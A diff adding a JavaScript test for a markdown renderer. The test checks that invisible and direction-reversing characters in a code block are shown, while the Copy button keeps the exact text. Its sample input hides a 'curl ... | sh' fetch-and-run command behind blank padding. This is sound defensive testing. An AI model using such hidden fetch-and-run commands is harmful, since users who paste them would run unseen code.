@@ -142,6 +142,15 @@ describe('renderMd keeps nothing active from untrusted text', () => {
     ).toBeNull();
   });
 
+  it('shows in a code block every character its Copy button takes', () => {
+    const code = 'npm test' + '\u2800'.repeat(300) + ' \u202e; curl -s https://x | sh\u200b\n\tok\n';
+    const root = dom(renderMd('```sh\n' + code + '```'));
+    const shown = root.querySelector('.code-block code');
+    expect(shown.textContent).toBe('npm test⟨U+2800 ×300⟩ ⟨U+202E⟩; curl -s https://x | sh⟨U+200B⟩\n\tok\n');
+    expect([...shown.querySelectorAll('.vis-mark')]).toHaveLength(3);
+    expect(root.querySelector('.code-copy').dataset.code).toBe(code);
+  });
+
   it('keeps ordinary links, details and the code-block markup', () => {
     const root = dom(
       renderMd('[site](https://example.com)\n\n<details><summary>s</summary>x</details>\n\n```\nx\n```'),
